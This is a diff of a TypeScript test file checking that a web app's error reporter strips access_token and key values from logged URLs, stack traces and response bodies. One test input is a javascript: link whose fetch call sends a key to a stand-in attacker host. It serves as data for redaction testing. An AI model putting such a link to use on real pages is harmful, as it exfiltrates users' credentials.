@@ -1,7 +1,7 @@
 import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
 import { getJson, getText, postJson, setFailedRequestHook } from '../platform/http';
 import { installFakeXhr, movePageTo, onlyRequest } from '../platform/xhr-fake';
-import { getOnLoadDocumentError, installGlobalErrorReporter, logException, redactAddress } from './error-log';
+import { getOnLoadDocumentError, installGlobalErrorReporter, logException } from './error-log';
 
 type Win = Window & { MainMenuItem?: unknown; endpoints?: unknown };
 
@@ -163,15 +163,86 @@ describe('the failed-request hook', () => {
   });
 });
 
-describe('redactAddress', () => {
-  it.each([
-    ['https://x.example/a?key=abc', 'https://x.example/a?key='],
-    ['https://x.example/a?part=snippet&key=abc&q=1', 'https://x.example/a?part=snippet&key=&q=1'],
-    ['https://x.example/a?ACCESS_TOKEN=abc#top', 'https://x.example/a?ACCESS_TOKEN=#top'],
-    ['https://x.example/a?monkey=1&turkey=2', 'https://x.example/a?monkey=1&turkey=2'],
-    ['https://x.example/a?u=https://y.example/b?key=abc', 'https://x.example/a?u=https://y.example/b?key='],
-  ])('%s', (url, redacted) => {
-    expect(redactAddress(url)).toBe(redacted);
+// The page opened with the outside services' credentials, as a frame or a link may open it.
+const PAGE = 'https://app.example/index.html';
+const BOTH = `${PAGE}?access_token=SECRET-T&key=SECRET-K`;
+const ONE = `${PAGE}?lang=de&key=SECRET-K#main-layout`;
+const NEITHER = `${PAGE}?lang=de&monkey=1&keyboard=2`;
+
+function uncaught(filename: string, message = 'x is not defined'): () => void {
+  return () => {
+    const target = new EventTarget() as unknown as Window;
+    installGlobalErrorReporter(target);
+    target.dispatchEvent(new ErrorEvent('error', { message, filename, lineno: 7 }));
+  };
+}
+
+function rejected(stackAddress: string): () => void {
+  return () => {
+    const target = new EventTarget() as unknown as Window;
+    installGlobalErrorReporter(target);
+    const reason = new Error('no token');
+    reason.stack = `Error: no token\n    at open (${stackAddress}:17:5)`;
+    const event = new Event('unhandledrejection') as PromiseRejectionEvent;
+    Object.defineProperty(event, 'reason', { value: reason });
+    target.dispatchEvent(event);
+  };
+}
+
+function failedRequest(url: string, body = 'denied'): () => Promise<void> {
+  return async () => {
+    getOnLoadDocumentError();
+    fetchMock.mockResolvedValueOnce(answer(403, body, 'Forbidden'));
+    await expect(getJson(url)).rejects.toThrow();
+  };
+}
+
+describe('every reported text leaves out the values of access_token and key', () => {
+  it.each<[string, () => unknown, Partial<Record<'MethodeName' | 'ErrorMessage', string>>]>([
+    ['an uncaught error on the page opened with both', uncaught(BOTH), { ErrorMessage: `Error: x is not defined URL: ${PAGE}?access_token=&key= Line Number 7` }],
+    ['an uncaught error on the page opened with one', uncaught(ONE), { ErrorMessage: `Error: x is not defined URL: ${PAGE}?lang=de&key=#main-layout Line Number 7` }],
+    ['an uncaught error on the page opened with neither', uncaught(NEITHER), { ErrorMessage: `Error: x is not defined URL: ${NEITHER} Line Number 7` }],
+    [
+      'an uncaught error whose message quotes the page address',
+      uncaught(`${PAGE}`, `cannot read "${BOTH}"`),
+      { ErrorMessage: `Error: cannot read "${PAGE}?access_token=&key=" URL: ${PAGE} Line Number 7` },
+    ],
+    ['a rejection nothing handled, from the page opened with both', rejected(BOTH), { ErrorMessage: `Error: no token URL: ${PAGE}?access_token=&key= Line Number 17` }],
+    [
+      'the website screen\'s refused address',
+      () => logException('WebSite', 'loadContentWebSiteModulesCallBack', 'refused address javascript:fetch("//evil.example/?key=SECRET-K")'),
+      { ErrorMessage: 'refused address javascript:fetch("//evil.example/?key=")' },
+    ],
+    [
+      'a refused route with a web address',
+      () => logException('SystemApp', 'PopulateModuleInitOnBack', 'Route not followed (x): #RssFeedWebsiteView-layout?Id=1&ViewId=109&DetailViewID=https://y.example/a?b=1&ACCESS_TOKEN=SECRET-T'),
+      { ErrorMessage: 'Route not followed (x): #RssFeedWebsiteView-layout?Id=1&ViewId=109&DetailViewID=https://y.example/a?b=1&ACCESS_TOKEN=' },
+    ],
+    [
+      'a failed request with both, and a body that echoes the address in markup',
+      failedRequest('https://graph.example/v2/feed?access_token=SECRET-T&limit=5&key=SECRET-K', '<a href="https://graph.example/v2/feed?limit=5&amp;key=SECRET-K">retry</a>'),
+      {
+        MethodeName: 'https://graph.example/v2/feed?access_token=&limit=5&key=',
+        ErrorMessage: 'Forbidden : 403 : <a href="https://graph.example/v2/feed?limit=5&amp;key=">retry</a>',
+      },
+    ],
+    [
+      'a failed request whose address carries another, percent-encoded',
+      failedRequest('https://maps.example/js?key=SECRET-K&next=https%3A%2F%2Fy.example%2F%3Faccess_token%3DSECRET-T%26b%3D2'),
+      { MethodeName: 'https://maps.example/js?key=&next=https%3A%2F%2Fy.example%2F%3Faccess_token%3D%26b%3D2' },
+    ],
+    [
+      'a token handed back in a fragment',
+      () => logException('Facebook', 'getFacebookFeed', 'login came back to https://app.example/cb#access_token=SECRET-T&expires_in=60'),
+      { ErrorMessage: 'login came back to https://app.example/cb#access_token=&expires_in=60' },
+    ],
+  ])('%s', async (_name, report, expected) => {
+    await report();
+    await settle();
+    const records = posted();
+    expect(records).toHaveLength(1);
+    expect(records[0]).toMatchObject(expected);
+    expect(JSON.stringify(records)).not.toMatch(/SECRET/);
   });
 });
 
